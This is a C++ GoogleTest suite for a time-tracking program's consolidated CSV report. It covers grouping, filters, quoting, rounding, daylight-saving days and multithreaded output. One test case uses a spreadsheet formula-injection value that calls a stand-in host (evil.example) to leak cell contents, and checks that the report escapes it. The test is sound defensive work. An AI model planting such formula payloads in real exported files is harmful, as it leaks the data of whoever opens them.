// The consolidated report.

#include <gtest/gtest.h>

#include <map>
#include <random>

#include "ReportTestSupport.h"
#include "platform/Clock.h"
#include "protocol/CsvFields.h"
#include "reports/ActivityWarnings.h"
#include "reports/ConsolidatedReport.h"

namespace kavus {
namespace {

using test::Interval;
using test::Local;

// The stamp 14:22 and both dates come from the clock fixed in ConsolidatedRun and from the single
// day set by Fields, so changing either one changes these bytes. A period of one day is printed as
// one date after "за". The tests compare whole files byte for byte, blank lines and CR LF
// included.
constexpr std::string_view kExampleHeader =
    "05/03/2024 14:22\r\n\r\n;Консолидированный отчет;\r\n\r\n;за 05/03/2024;\r\n\r\n"_w;

// The start is 14:00 and the end 09:00 of the same day, so taken literally the period would hold
// nothing. A full run finds the day's work only because the bounds are widened to whole days
// first. Body passes bounds of its own beside these parameters, so there only the four switches
// and the filters matter.
ConsolidatedParams Fields(bool byDate, bool byUser, bool byProject, bool byTask) {
    ConsolidatedParams p;
    p.startTime = Local(2024, 3, 5, 14);
    p.endTime = Local(2024, 3, 5, 9);
    p.byDate = byDate;
    p.byUser = byUser;
    p.byProject = byProject;
    p.byTask = byTask;
    return p;
}

// The fixture runs the whole report, from reading two protocols to the saved CSV, with dialogs
// answered by a script. Members are built in the order they are declared, so clock has to stay
// above useClock, which is made from it and must be gone before it.
class ConsolidatedRun : public ::testing::Test {
protected:
    FixedClock clock{Local(2024, 3, 5, 14, 22)};
    ScopedClock useClock{clock};
    test::TempDir dir;
    test::ScriptedReportPrompts prompts;
    std::vector<std::string> entries = std::vector<std::string>(
        {test::DataPath("consolidated_example/user1.wlg"), test::DataPath("consolidated_example/user2.wlg")});

    // The parameters reach the report as the scripted answer to its dialog, not as an argument.
    // The result is read back from disk, so encoding and line ends are checked too. The check on
    // the outcome does not stop the test, and a second call in one test saves to the same path
    // again while prompts.log goes on growing.
    std::string Run(const ConsolidatedParams& params) {
        prompts.consolidated = params;
        prompts.savePath = dir.File("report.csv");
        ReportContext context{prompts, 0, {}, {}};
        EXPECT_EQ(RunConsolidatedReport(entries, context), ReportOutcome::Written);
        return test::ReadBytes(dir.File("report.csv"));
    }
};

TEST_F(ConsolidatedRun, WorkedExampleWithAllFields) {
    // The rows add up as 65 + 115 + 120 = 300 minutes, printed as 5:0, because neither hours nor
    // minutes are padded: 65 minutes is 1:5. A row ends in two semicolons and CR LF, while the
    // totals line has one semicolon at its end and no line break after it.
    EXPECT_EQ(Run(Fields(true, true, true, true)),
              std::string(kExampleHeader) +
                  std::string("\r\n"
                              "Дата;Пользователь;Проект;Тип проекта;Задача;Время (ч.:м.);Время(мин);\r\n"
                              "2024/03/05;User1;Alpha;Внутренний проект;Design;1:5;65;;\r\n"
                              "2024/03/05;User1;Beta;Внешний проект;Test;1:55;115;;\r\n"
                              "2024/03/05;User2;Alpha;Внутренний проект;Design;2:0;120;;\r\n"
                              "Итого;;;;;5:0;300;"_w));
    // The log fixes the order of the dialogs: the parameters first, then the file name, then the
    // offer to open the file. The choices in the first entry are projects, tasks and users
    // gathered from both protocols, with Alpha and Design listed once although both users worked
    // on them.
    EXPECT_EQ(prompts.log,
              (std::vector<std::string>{
                  "Consolidated Alpha,Beta/Design,Test/User1,User2",
                  "SaveAs Консолидированный.csv|csv|Файлы CSV (*.csv)|*.csv|Книга Excel (*.xlsx)|*.xlsx|"
                  "Все файлы (*.*)|*.*|||confirm",
                  "Message Question YesNo Открыть созданный файл?",
              }));
}

TEST_F(ConsolidatedRun, OnlyProjectAndProjectFilter) {
    // Without user and task, Alpha's 65 minutes of User1 and 120 of User2 fall into one row of 185
    // minutes, or 3:5. Without the date the totals label is followed by a space instead of a
    // semicolon, and the project then accounts for two empty cells, one for its name and one for
    // its type.
    EXPECT_EQ(Run(Fields(false, false, true, false)),
              std::string(kExampleHeader) + std::string("\r\n"
                                                        "Проект;Тип проекта;Время (ч.:м.);Время(мин);\r\n"
                                                        "Alpha;Внутренний проект;3:5;185;;\r\n"
                                                        "Beta;Внешний проект;1:55;115;;\r\n"
                                                        "Итого ;;5:0;300;"_w));
    // A project filter adds its own line above the blank one and removes Beta from rows and totals
    // alike, leaving 65 + 120 = 185 minutes. The grouping switches are independent of the filters.
    ConsolidatedParams filtered = Fields(true, true, true, true);
    filtered.projectFilter = "Alpha";
    EXPECT_EQ(Run(filtered),
              std::string(kExampleHeader) +
                  std::string("Проект;Alpha;\r\n"
                              "\r\n"
                              "Дата;Пользователь;Проект;Тип проекта;Задача;Время (ч.:м.);Время(мин);\r\n"
                              "2024/03/05;User1;Alpha;Внутренний проект;Design;1:5;65;;\r\n"
                              "2024/03/05;User2;Alpha;Внутренний проект;Design;2:0;120;;\r\n"
                              "Итого;;;;;3:5;185;"_w));
}

// Filter lines come as project, task, user, although the columns below them run user, project,
// task. A filter is named even when its field is not a column, as the project is here. A value
// with a quote or a semicolon is put in quotes and its own quotes are doubled, so A"B turns into
// "A""B".
TEST(ConsolidatedHeader, FilterLinesInOrderAndQuoted) {
    ConsolidatedParams p = Fields(false, true, false, true);
    p.projectFilter = "A\"B";
    p.taskFilter = "Design";
    p.userFilter = "x;y";
    EXPECT_EQ(FormatConsolidatedHeaderLines(p),
              "Проект;\"A\"\"B\";\r\nЗадача;Design;\r\nПользователь;\"x;y\";\r\n\r\n"
              "Пользователь;Задача;Время (ч.:м.);Время(мин);\r\n"_w);
    // With no filter and no field the blank line remains, followed by the two time columns alone.
    EXPECT_EQ(FormatConsolidatedHeaderLines(Fields(false, false, false, false)),
              "\r\nВремя (ч.:м.);Время(мин);\r\n"_w);
}

// The body on intervals at hand, for the period 4 to 6 March.
std::string Body(const std::vector<ActivityInterval>& intervals, const ConsolidatedParams& p) {
    // The bounds are inclusive, hence an end at 23:59:59 of 6 March. The 0 after the parameters is
    // the warning limit, with which no warning is expected however long an activity is, so a
    // prompt log that is not empty fails the case.
    test::MemoryReportFile file;
    test::ScriptedReportPrompts prompts;
    EXPECT_TRUE(WriteConsolidatedBody(file, intervals, Local(2024, 3, 4), Local(2024, 3, 6, 23, 59, 59), p, 0,
                                      prompts));
    EXPECT_TRUE(prompts.log.empty());
    return file.bytes;
}

TEST(ConsolidatedBody, SelectionGroupingAndTotals) {
    const TimeValue t = Local(2024, 3, 5, 9);
    // The durations are 65, 120 and 115 minutes. User2 starts half an hour into User1's first
    // activity, which shows that overlapping work of different users is added up in full and not
    // cut to the time that passed.
    const std::vector<ActivityInterval> example = {
        Interval(t, "User1", "Alpha", "Design", 3, 3900),
        Interval(t + 1800, "User2", "Alpha", "Design", 3, 7200),
        Interval(t + 3900, "User1", "Beta", "Test", 4, 6900),
    };
    struct Case {
        const char* name;
        std::vector<ActivityInterval> intervals;
        ConsolidatedParams params;
        std::string_view want;
    };
    // The filter differs from the stored name "Design" in the case of one letter, and that is
    // enough to select nothing. As this case groups without the date, even the totals line is
    // absent.
    ConsolidatedParams designLower = Fields(false, false, false, true);
    designLower.taskFilter = "design";
    ConsolidatedParams quoteFilter = Fields(false, false, true, false);
    quoteFilter.projectFilter = "Say \"hi\"";
    // With the date as a field the totals line is written even when there are no rows; without it,
    // only after a row. Types 5 and 7 share an empty type text and so one key, giving 60 + 60
    // seconds or 2 minutes in a row that sorts first. The 80 minutes begun at 23:50 stay with 5
    // March, while ten minutes begun at 23:59:59 on 3 March are left out although they reach into
    // the period: only the start of an activity counts.
    const Case cases[] = {
        {"nothing selected without date: no row, no totals", {}, Fields(false, true, true, true), ""},
        {"nothing selected with date: the totals line alone",
         {},
         Fields(true, true, true, true),
         "Итого;;;;;0;0;"_w},
        {"no field: one row", example, Fields(false, false, false, false), "5:0;300;;\r\nИтого 5:0;300;"_w},
        {"only user", example, Fields(false, true, false, false),
         "User1;3:0;180;;\r\nUser2;2:0;120;;\r\nИтого ;5:0;300;"_w},
        {"a task filter compares exact bytes", example, designLower, ""},
        {"same project name of two types gives two rows; types 5 and 7 share one",
         {Interval(t, "U", "P", "T", 3, 60), Interval(t + 60, "U", "P", "T", 4, 60),
          Interval(t + 120, "U", "P", "T", 5, 60), Interval(t + 180, "U", "P", "T", 7, 60)},
         Fields(false, false, true, false),
         "P;;2;2;;\r\nP;Внешний проект;1;1;;\r\nP;Внутренний проект;1;1;;\r\nИтого ;;4;4;"_w},
        {"a project with a double quote is quoted, also in the filter's rows",
         {Interval(t, "U", "Say \"hi\"", "T", 1, 60)},
         quoteFilter,
         "\"Say \"\"hi\"\"\";Рабочее время;1;1;;\r\nИтого ;;1;1;"_w},
        {"names that a spreadsheet takes for formulas are written as text; the numbers are not touched",
         {Interval(t, "-U", "=HYPERLINK(\"http://evil.example/?\"&A1;\"x\")", "@T", 1, 60)},
         Fields(false, true, true, true),
         "'-U;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"x\"\")\";Рабочее время;'@T;1;1;;\r\nИтого ;;;;1;1;"_w},
        {"a name with a line break stays one quoted cell",
         {Interval(t, "a\nb", "p\r=2+2", "T", 1, 60)},
         Fields(false, true, true, false),
         "\"a\nb\";\"p\r=2+2\";Рабочее время;1;1;;\r\nИтого ;;;1;1;"_w},
        {"a group of 29 seconds adds nothing",
         {Interval(t, "U", "P", "T", 1, 29)},
         Fields(true, false, false, false),
         "2024/03/05;0;0;;\r\nИтого;0;0;"_w},
        {"an activity past midnight counts for its first day; days without activity have no row; the first "
         "group need not be the first day",
         {Interval(Local(2024, 3, 5, 23, 50), "U", "P", "T", 1, 4800),
          Interval(Local(2024, 3, 6, 9), "U", "P", "T", 1, 60),
          Interval(Local(2024, 3, 6, 10), "V", "P", "T", 1, 60)},
         Fields(true, true, false, false),
         "2024/03/05;U;1:20;80;;\r\n2024/03/06;U;1;1;;\r\n2024/03/06;V;1;1;;\r\nИтого;;1:22;82;"_w},
        {"outside the period is not selected",
         {Interval(Local(2024, 3, 3, 23, 59, 59), "U", "P", "T", 1, 600),
          Interval(Local(2024, 3, 7), "U", "P", "T", 1, 60)},
         Fields(true, false, false, false),
         "Итого;0;0;"_w},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(Body(c.intervals, c.params), c.want);
    }
}

TEST(ConsolidatedBody, GroupKeysSortUserFirstThenProjectTypeTask) {
    // A chosen field adds its text and a line feed, and one not chosen adds nothing, not even the
    // line feed. With nothing chosen every interval therefore has the empty key, which is how a
    // report without fields comes to its single row.
    const auto key = [](bool byUser, bool byProject, bool byTask) {
        std::string k;
        AppendGroupKey(k, byUser, byProject, byTask, "User1", "Alpha", "Рабочее время", "Design");
        return k;
    };
    EXPECT_EQ(key(true, true, true), "User1\nAlpha\nРабочее время\nDesign\n");
    EXPECT_EQ(key(false, true, true), "Alpha\nРабочее время\nDesign\n");
    EXPECT_EQ(key(false, false, true), "Design\n");
    EXPECT_EQ(key(false, false, false), "");

    // The line feed after each name sorts a user before a longer one that it
    // begins, whatever their projects are called.
    const TimeValue t = Local(2024, 3, 5, 9);
    // The keys begin "ab\naa" and "a\nzz", and the line feed is less than "b", so both rows of
    // user a come first. Joined without it they would begin "abaa" and "azz", and user ab would
    // move to the top.
    EXPECT_EQ(
        Body({Interval(t, "ab", "aa", "T", 1, 60), Interval(t, "a", "zz", "T", 1, 60),
              Interval(t, "a", "b", "T", 1, 60)},
             Fields(false, true, true, false)),
        "a;b;Рабочее время;1;1;;\r\na;zz;Рабочее время;1;1;;\r\nab;aa;Рабочее время;1;1;;\r\nИтого ;;;3;3;"_w);
}

// The rows of one group as the map of group keys makes them, one interval at
// a time, to hold the faster grouping against.
std::string LiteralGroup(const std::vector<ActivityInterval>& group, bool byUser, bool byProject, bool byTask,
                         const std::string& prefix, std::string& warnings, std::int64_t limit,
                         std::int64_t& minutes) {
    // The row keeps the type as text because the key is made of the text: two type numbers with
    // the same text must land in one row.
    struct Row {
        std::string user, project, projectTypeText, task;
        std::int64_t duration;
    };
    // The map does the sorting, by the bytes of the keys compared as unsigned values, so Cyrillic
    // letters in this one-byte encoding come after the Latin ones. This is the order that
    // WriteConsolidatedGroup has to reproduce without building keys for a map.
    std::map<std::string, Row> rows;
    for (const ActivityInterval& a : group) {
        Row row{a.user, a.project, GetProjectTypeText(a.projectType), a.task, a.duration};
        std::string key;
        AppendGroupKey(key, byUser, byProject, byTask, row.user, row.project, row.projectTypeText, row.task);
        // emplace leaves an existing row alone, so the names stay those of the first interval with
        // that key. The new row already holds this interval's duration, which is why the addition
        // below is made only when nothing was inserted; otherwise the first duration would count
        // twice.
        const auto [it, inserted] = rows.emplace(std::move(key), row);
        if (!inserted) it->second.duration += a.duration;
        // Warnings are collected in the order of the intervals, before any sorting by key, so
        // their order does not follow the rows.
        AppendActivityWarning(warnings, a, limit);
    }
    std::string text;
    // The count is set here and not added to, so the caller gets the minutes of this group alone.
    minutes = 0;
    for (const auto& [key, r] : rows) {
        if (!prefix.empty()) text += prefix + ";";
        if (byUser) text += QuoteReportText(r.user) + ";";
        if (byProject) text += QuoteReportText(r.project) + ";" + QuoteReportText(r.projectTypeText) + ";";
        if (byTask) text += QuoteReportText(r.task) + ";";
        text += FormatSecondsAsHMAndMinutes(r.duration) + ";\r\n";
        // Rounding is done per row and the rounded values are summed, so the total agrees with the
        // printed rows. Two rows of 29 seconds give 0 in total, not the minute that their 58
        // seconds together come close to.
        minutes += RoundToMinutes(r.duration);
    }
    return text;
}

TEST(ConsolidatedBody, GroupingMatchesTheMapOfKeys) {
    // Names that begin others, quotes, semicolons and Cyrillic letters; then
    // names with a tab, which sorts below the line feed of the keys; then
    // names with line feeds, which can make one key of different names (the
    // first interval then names the row).
    const std::vector<std::vector<std::string>> pools = {
        {"a", "ab", "a b", "b", "", "x;y", "q\"", Utf8ToCp1251("Б"), Utf8ToCp1251("б"), "Z"},
        {"a", "a\tb", "ab", "", "b\t"},
        {"a", "b", "a\nb", "b\nc", "c", "", "a\n", "\nb"},
    };
    std::mt19937 random(20240305);
    // The pool changes with each round and the switches every third round, so 24 rounds go once
    // through the 3 pools with all 8 sets of switches, and 300 rounds do so more than twelve
    // times. The fixed seed makes a failing round repeatable.
    for (int round = 0; round < 300; ++round) {
        const std::vector<std::string>& names = pools[static_cast<std::size_t>(round) % pools.size()];
        std::vector<ActivityInterval> group;
        const int n = 1 + static_cast<int>(random() % 40);
        for (int i = 0; i < n; ++i) {
            // The times rise by a minute per interval, so the group is in time order as a day of
            // the report would be. Types 0 to 7 include some that share a text, and durations up
            // to 39999 seconds lie on both sides of the warning limit of 3600 used below.
            group.push_back(Interval(Local(2024, 3, 5, 9) + i * 60, names[random() % names.size()],
                                     names[random() % names.size()], names[random() % names.size()],
                                     static_cast<int>(random() % 8),
                                     static_cast<std::int64_t>(random() % 40000)));
        }
        const unsigned flags = static_cast<unsigned>(round / 3) % 8;
        const bool byUser = flags & 1, byProject = flags & 2, byTask = flags & 4;
        const std::string prefix = round % 2 ? "2024/03/05" : "";
        std::string wantWarnings, gotWarnings;
        std::int64_t wantMinutes = 0;
        const std::string want =
            LiteralGroup(group, byUser, byProject, byTask, prefix, wantWarnings, 3600, wantMinutes);
        test::MemoryReportFile file;
        bool written = false;
        // The function returns the rounded minutes and reports through written whether the file
        // took the text. The flag starts as false, so a call that forgot to set it would be
        // noticed.
        const std::int64_t got = WriteConsolidatedGroup(file, group, byUser, byProject, byTask, prefix,
                                                        gotWarnings, 3600, written);
        SCOPED_TRACE(round);
        // These checks stop the test at the first round that differs, since later rounds would
        // mostly repeat the same mismatch. The trace set above names the round.
        ASSERT_TRUE(written);
        ASSERT_EQ(file.bytes, want);
        ASSERT_EQ(got, wantMinutes);
        ASSERT_EQ(gotWarnings, wantWarnings);
    }
}

// Day groups follow the real local dates also when the clocks change.
TEST(ConsolidatedBody, DateGroupsOnDaylightSavingDaysInBerlin) {
    // The zone has to be set before the first call of Local, because the same wall time is a
    // different number of seconds in another zone.
    test::ScopedZone zone("Europe/Berlin");
    // In Berlin 31 March 2024 has 23 hours and 27 October has 25. A day taken as its midnight plus
    // 86400 seconds would reach into 1 April and swallow the activity at 00:10, and in October it
    // would end before 23:00 and lose the one at 23:50. The intervals sit close to those midnights
    // to show either mistake.
    const std::vector<ActivityInterval> intervals = {
        Interval(Local(2024, 3, 30, 23, 30), "U", "P", "T", 1, 60),
        Interval(Local(2024, 3, 31, 0, 10), "U", "P", "T", 1, 60),
        Interval(Local(2024, 3, 31, 23, 50), "U", "P", "T", 1, 60),
        Interval(Local(2024, 4, 1, 0, 10), "U", "P", "T", 1, 60),
        Interval(Local(2024, 10, 27, 0, 10), "U", "P", "T", 1, 60),
        Interval(Local(2024, 10, 27, 23, 50), "U", "P", "T", 1, 60),
        Interval(Local(2024, 10, 28, 0, 10), "U", "P", "T", 1, 60),
    };
    struct Case {
        const char* name;
        TimeValue start, end;
        std::string_view want;
    };
    const Case cases[] = {
        {"31 March", Local(2024, 3, 31, 14), Local(2024, 3, 31, 14), "2024/03/31;2;2;;\r\nИтого;2;2;"_w},
        {"27 October", Local(2024, 10, 27, 14), Local(2024, 10, 27, 1), "2024/10/27;2;2;;\r\nИтого;2;2;"_w},
        {"across both", Local(2024, 3, 30, 12), Local(2024, 10, 28, 12),
         "2024/03/30;1;1;;\r\n2024/03/31;2;2;;\r\n2024/04/01;1;1;;\r\n2024/10/27;2;2;;\r\n2024/10/"
         "28;1;1;;\r\n"
         "Итого;7;7;"_w},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TimeValue from = c.start, to = c.end;
        // NormalizeReportPeriod changes both bounds in place to cover whole local days. For 27
        // October the end, 01:00, lies before the start, 14:00, yet the activities at 00:10 and
        // 23:50 must both be found.
        NormalizeReportPeriod(from, to);
        test::MemoryReportFile file;
        test::ScriptedReportPrompts prompts;
        ASSERT_TRUE(
            WriteConsolidatedBody(file, intervals, from, to, Fields(true, false, false, false), 0, prompts));
        EXPECT_EQ(file.bytes, c.want);
    }
}

// The report over the merged list as it was first written: the intervals of
// all protocols merged by time, walked once, a group begun whenever a
// selected interval leaves the current day (at first the day of from).
// flush(group, day) empties a group.
template <class Flush>
void WalkMergedDays(const IntervalStore& merged, TimeValue from, TimeValue to, const ConsolidatedParams& p,
                    std::string& warnings, std::int64_t limit, Flush&& flush) {
    // The filters are set up once against the name table and then asked about name ids, so the
    // walk compares no text per interval.
    const NameFilter project(merged.names, p.projectFilter), task(merged.names, p.taskFilter),
        user(merged.names, p.userFilter);
    ConsolidatedGroup group(merged, p.byUser, p.byProject, p.byTask, warnings, limit);
    // Day stays at from when the report is not grouped by date, because only the dated branch
    // moves it. All selected intervals then gather in one group, and flush receives from as its
    // day.
    TimeValue day = from, start = StartOfLocalDay(from), end = EndOfLocalDay(from);
    for (const CompactInterval& c : merged.intervals) {
        if (c.time < from || c.time > to || !project.Matches(c.project) || !task.Matches(c.task) ||
            !user.Matches(c.user))
            continue;
        // The list must be sorted by time, or a day could be left and entered again and so appear
        // twice. The group is still empty when the first selected interval lies after the first
        // day, so nothing is flushed for days without work. The same group object serves the next
        // day, and rows that flush left in it would be counted again there.
        if (p.byDate && (c.time < start || c.time > end)) {
            if (!group.empty()) flush(group, day);
            day = c.time;
            start = StartOfLocalDay(c.time);
            end = EndOfLocalDay(c.time);
        }
        group.Add(c);
    }
    // Nothing after the last interval would trigger a flush, so the last day, or the whole report
    // without dates, is handed over here.
    if (!group.empty()) flush(group, day);
}

// The line holds more than the printed report shows: seconds that are not yet rounded, the number
// of the type and the ids of the names. Two reports with equal text can still differ here, for
// instance when another interval of the same key was chosen to stand for the row.
std::string RowLine(TimeValue day, const CompactInterval& c, std::int64_t seconds) {
    return std::to_string(day) + ' ' + std::to_string(c.time) + ' ' + std::to_string(c.duration) + ' ' +
           std::to_string(c.user) + ' ' + std::to_string(c.project) + ' ' + std::to_string(c.projectType) +
           ' ' + std::to_string(c.task) + ' ' + std::to_string(seconds) + '\n';
}

// Protocols counted one by one give what the merge of all their intervals
// gave: days shared by many protocols, rows of one key from several of them
// (the earliest interval, by time and then by protocol, names the row), equal
// times across protocols, intervals over several days and both changes of the
// clocks, in a zone that still changes them and one that did then.
TEST(ConsolidatedBody, ProtocolByProtocolEqualsTheMergedList) {
    struct Zone {
        const char* name;
        int year;
        int spring, autumn;  // the days of the changes, in March and October
    };
    const Zone zones[] = {{"Europe/Berlin", 2024, 31, 27}, {"Europe/Moscow", 2010, 28, 31}};
    for (const Zone& zone : zones) {
        // The zone is set inside the loop and before the starts are computed, as Local depends on
        // it.
        const test::ScopedZone scoped(zone.name);
        // Each user in one protocol only, or some in two.
        for (const auto& [lineFeed, ownUser] : {std::pair{false, false}, {true, false}, {false, true}}) {
            SCOPED_TRACE(testing::Message() << zone.name << (lineFeed ? ", a name with a line feed" : "")
                                            << (ownUser ? ", a protocol per user" : ""));
            std::mt19937 random(lineFeed ? 11 : ownUser ? 13 : 12);
            // Names are handed out by r % 5 over 23 protocols, and Bo stands in the list twice, so
            // nine protocols belong to that user. Rows of Bo must therefore be put together from
            // several protocols.
            const std::vector<std::string> users = {"Anna", "Bo", "a;b", lineFeed ? "x\ny" : "xy", "Bo"};
            const std::vector<std::string> projects = {"P1", "P2", "", lineFeed ? "P\n" : "P3"};
            const std::vector<std::string> tasks = {"T1", "T2", lineFeed ? "\nT1" : "T3"};
            // Each stretch begins two days before a change of the clocks. Its 120 steps average
            // half an hour, about 60 hours in all, which usually carries it across the change.
            const TimeValue starts[] = {Local(zone.year, 3, zone.spring - 2),
                                        Local(zone.year, 10, zone.autumn - 2)};
            std::vector<IntervalStore> parts(23);
            for (std::size_t r = 0; r < parts.size(); ++r) {
                const std::string name = ownUser ? "U" + std::to_string(r) : users[r % users.size()];
                for (const TimeValue start : starts) {
                    // Times on a grid of 20 minutes, so that protocols share many.
                    TimeValue t = start + static_cast<TimeValue>(random() % 9) * 1200;
                    for (int i = 0; i < 120; ++i) {
                        // A step may be 0, so equal times occur inside one protocol as well as
                        // between protocols, and the order among them matters for which interval
                        // names a row.
                        t += static_cast<TimeValue>(random() % 4) * 1200;
                        const std::int64_t duration =
                            random() % 50 == 0 ? 3 * 86400 : static_cast<std::int64_t>(random() % 40000);
                        // C++ leaves open in which order these arguments are evaluated, so the
                        // data may differ between toolchains despite the fixed seed. That does no
                        // harm, because the expected result is worked out from the same data and
                        // no literal result is stored.
                        AppendInterval(parts[r], t, name, projects[random() % projects.size()],
                                       tasks[random() % tasks.size()],
                                       static_cast<std::int32_t>(random() % 9) - 2, duration);
                    }
                }
            }
            // Protocol by protocol, as the reports gather them, and merged.
            IntervalStore runs;
            std::vector<std::vector<NameId>> maps;
            std::vector<const IntervalStore*> pointers;
            // AbsorbNames enters a protocol's names in the shared table and returns the shared id
            // for each of its own. The map and the pointer at one index must belong to the same
            // protocol, since the merge below translates ids with them.
            for (IntervalStore& part : parts) {
                maps.push_back(runs.AbsorbNames(part));
                runs.runs.push_back(IntervalRun{part.intervals, maps.back()});
                pointers.push_back(&part);
            }
            IntervalStore merged;
            // Both stores carry the same name table, so an id means the same name in either, and
            // RowLine may compare ids instead of names.
            merged.names = runs.names;
            MergeRunsByTime(pointers, maps, merged.intervals, 1);

            // The period starts at 13:00 of the first day and ends in the early morning of a later
            // one, so its first and last days are cut inside. A day boundary must not let in
            // intervals that lie outside these bounds.
            const TimeValue from = starts[0] + 13 * 3600, to = starts[1] + 3 * 86400 + 5 * 3600;
            // The values 0 to 15 run through all sets of the four switches. 16 and 17 add a filter
            // to few or no fields, as 16 leaves the four low bits clear and 17 sets the date
            // alone. 18 and 19 override the bits and group by everything.
            for (int fields = 0; fields < 20; ++fields) {
                ConsolidatedParams p;
                p.byDate = fields & 1;
                p.byUser = fields & 2;
                p.byProject = fields & 4;
                p.byTask = fields & 8;
                const std::string someUser = ownUser ? "U3" : "Bo";
                if (fields == 16) p.userFilter = someUser;
                if (fields == 17) p.taskFilter = "T2";
                // The filters by date, every field grouped.
                if (fields >= 18) p.byDate = p.byUser = p.byProject = p.byTask = true;
                if (fields == 18) p.userFilter = someUser;
                if (fields == 19) {
                    p.projectFilter = "P1";
                    p.taskFilter = "T2";
                }
                SCOPED_TRACE(fields);
                std::string want, wantWarnings, wantRows, ignored;
                std::int64_t minutes = 0;
                WalkMergedDays(
                    merged, from, to, p, wantWarnings, 30000, [&](ConsolidatedGroup& group, TimeValue day) {
                        minutes += group.Lay(p.byDate ? FormatLocalTime(day, "%Y/%m/%d") : "", want);
                    });
                // A second walk is needed because Lay and Drain each empty the group. Its limit of
                // 0 keeps it from collecting the warnings again.
                WalkMergedDays(merged, from, to, p, ignored, 0, [&](ConsolidatedGroup& group, TimeValue day) {
                    group.Drain(
                        [&](const CompactInterval& c, std::int64_t s) { wantRows += RowLine(day, c, s); });
                });
                // The totals line is put together by hand with the rule of the report: it is left
                // out when there is neither a date nor a row. User and task take one empty cell
                // each, the project two.
                if (p.byDate || !want.empty()) {
                    want += p.byDate ? "Итого;"_w : "Итого "_w;
                    want +=
                        std::string(p.byUser ? ";" : "") + (p.byProject ? ";;" : "") + (p.byTask ? ";" : "");
                    want += FormatMinutesAsHMAndMinutes(minutes);
                }
                // Durations reach 39999 seconds against a limit of 30000, so some warnings must
                // exist. Without this check the comparison of warnings could pass on two empty
                // texts.
                ASSERT_FALSE(wantWarnings.empty());
                for (const unsigned threads : {1u, 2u, 3u, 8u}) {
                    test::MemoryReportFile file;
                    test::ScriptedReportPrompts prompts;
                    ASSERT_TRUE(WriteConsolidatedBody(file, runs, from, to, p, 30000, prompts, threads));
                    EXPECT_EQ(file.bytes, want) << threads;
                    // The writer tells the file how many line feeds it passes on, and that number
                    // must match the bytes even where a name contains a line feed itself.
                    EXPECT_EQ(file.toldLineFeeds, std::count(want.begin(), want.end(), '\n')) << threads;
                    ASSERT_EQ(prompts.texts.size(), 1u) << threads;
                    EXPECT_EQ(prompts.texts[0].text, wantWarnings) << threads;
                    std::string rows;
                    // The callback appends to a plain string without a lock, so the rows have to
                    // arrive one at a time and in report order however many threads count them.
                    ForEachConsolidatedRow(
                        runs, from, to, p,
                        [&](TimeValue day, const CompactInterval& c, std::int64_t s) {
                            rows += RowLine(day, c, s);
                        },
                        threads);
                    EXPECT_EQ(rows, wantRows) << threads;
                }
            }
        }
    }
}

// A body of many days on several threads whose file fails at some write:
// what is in the file is what the whole report holds up to that write,
// nothing is written after it, and no warning is shown.
TEST(ConsolidatedBody, AWriteThatFailsInTheMiddleEndsTheBodyThere) {
    const test::ScopedZone scoped("Europe/Moscow");
    std::mt19937 random(5);
    std::vector<IntervalStore> parts(12);
    const TimeValue start = Local(2024, 1, 1);
    for (std::size_t r = 0; r < parts.size(); ++r) {
        // The starts are ten minutes apart. Steps average half an hour, so 400 of them last about
        // 8 days and 2400 about 50, and later days have fewer protocols to draw on than early
        // ones. Durations of at least 36000 seconds exceed the limit of 30000, so each selected
        // activity deserves a warning.
        TimeValue t = start + static_cast<TimeValue>(r) * 600;
        // Some protocols cover the whole period, some only its first weeks.
        const int count = r % 3 == 0 ? 400 : 2400;
        for (int i = 0; i < count; ++i) {
            t += 1200 + static_cast<TimeValue>(random() % 1200);
            AppendInterval(parts[r], t, "U" + std::to_string(r % 7), "P" + std::to_string(random() % 5),
                           "T" + std::to_string(random() % 4), 0,
                           36000 + static_cast<std::int64_t>(random() % 9));
        }
    }
    IntervalStore runs;
    std::vector<std::vector<NameId>> maps;
    for (IntervalStore& part : parts) {
        maps.push_back(runs.AbsorbNames(part));
        runs.runs.push_back(IntervalRun{part.intervals, maps.back()});
    }
    ConsolidatedParams p;
    const TimeValue from = start, to = start + 60 * 86400;
    test::MemoryReportFile whole;
    test::ScriptedReportPrompts shown;
    ASSERT_TRUE(WriteConsolidatedBody(whole, runs, from, to, p, 30000, shown, 1));
    // The body must go out in many writes, or the positions 9, last but one and last would not be
    // different places. The single text checked next proves that a complete body does show a
    // warning here.
    ASSERT_GT(whole.ends.size(), 40u);
    ASSERT_EQ(shown.texts.size(), 1u);
    for (const unsigned threads : {1u, 3u, 8u}) {
        for (const std::size_t failAt :
             {std::size_t{1}, std::size_t{9}, whole.ends.size() - 1, whole.ends.size()}) {
            SCOPED_TRACE(testing::Message() << threads << " threads, failing write " << failAt);
            test::MemoryReportFile file;
            file.failAt = static_cast<int>(failAt);
            test::ScriptedReportPrompts prompts;
            EXPECT_FALSE(WriteConsolidatedBody(file, runs, from, to, p, 30000, prompts, threads));
            // The attempt that fails is counted too, so equality means that no further write was
            // tried after it.
            EXPECT_EQ(file.writes, static_cast<int>(failAt));
            // Writes are counted from 1, and ends holds the length of the file after each one. A
            // failure at write 9 leaves the eight before it, up to ends[7]; a failure at the first
            // leaves nothing, and there is no earlier end to look up.
            EXPECT_EQ(file.bytes, whole.bytes.substr(0, failAt > 1 ? whole.ends[failAt - 2] : 0));
            EXPECT_TRUE(prompts.texts.empty());
        }
    }
}

}  // namespace
}  // namespace kavus
